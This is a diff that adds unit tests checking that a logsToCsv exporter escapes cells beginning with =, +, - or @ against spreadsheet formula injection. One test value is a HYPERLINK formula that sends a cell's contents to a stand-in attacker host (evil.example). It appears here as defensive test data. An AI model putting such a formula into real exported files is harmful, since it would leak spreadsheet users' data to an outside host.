@@ -35,6 +35,23 @@ describe('logsToCsv', () => {
   });
 });
 
+it.each([
+  ['=HYPERLINK("http://evil.example/?leak="&A1,"Click")'],
+  ['+1+2'],
+  ['-2+3'],
+  ['@SUM(1,2)'],
+])('keeps a spreadsheet from reading %s as a formula, and the text stays readable', (data) => {
+  const text = logsToCsv([{ id: 7, type: 1, data, time: '2026-12-23T05:00:00.000Z' }]);
+  const [row] = parse(text, { columns: true }) as Record<string, string>[];
+  expect(row.data).toBe(`'${data}`);
+  expect(row.id).toBe('7');
+});
+
+it('leaves a line with such a sign further in as it is', () => {
+  const text = logsToCsv([{ id: 1, type: 1, data: '[app-js]a=b +c -d @e', time: 't' }]);
+  expect(text.split('\r\n')[1]).toBe('1,1,[app-js]a=b +c -d @e,t');
+});
+
 it('names the file after the local moment of export', () => {
   expect(logCsvFileName(new Date(2026, 11, 3, 7, 5, 9))).toBe('tessaly-logs-20261203-070509.csv');
 });
